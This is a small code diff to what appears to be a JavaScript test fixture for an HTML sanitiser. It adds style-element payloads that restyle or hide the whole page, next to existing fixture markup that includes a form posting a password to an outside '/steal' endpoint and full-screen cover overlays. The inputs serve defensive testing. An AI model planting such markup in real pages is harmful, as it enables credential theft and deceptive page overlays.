@@ -102,6 +102,9 @@ const FORM_CONTROLS =
   `<form action="${OUTSIDE}/steal" method="post"><input type="password" name="p" value="secret">` +
   `<button formaction="${OUTSIDE}/button">Send</button><textarea>t</textarea><select><option>o</option></select>` +
   `<input type="image" src="${OUTSIDE}/input"></form>` +
+  // Style elements, in HTML and in a drawing, would restyle the whole page.
+  "<style>body{background:#f00 !important}main,nav{visibility:hidden !important}</style>" +
+  '<svg width="1" height="1"><style>*{outline:4px solid #f0f !important}</style></svg>' +
   // Markup the sanitiser keeps: an allowed style and the app's own classes must stay in the box.
   '<div style="position:fixed;inset:0;background:white;z-index:99999">cover</div>' +
   '<span class="fixed inset-0 z-50 bg-white">cover</span>';
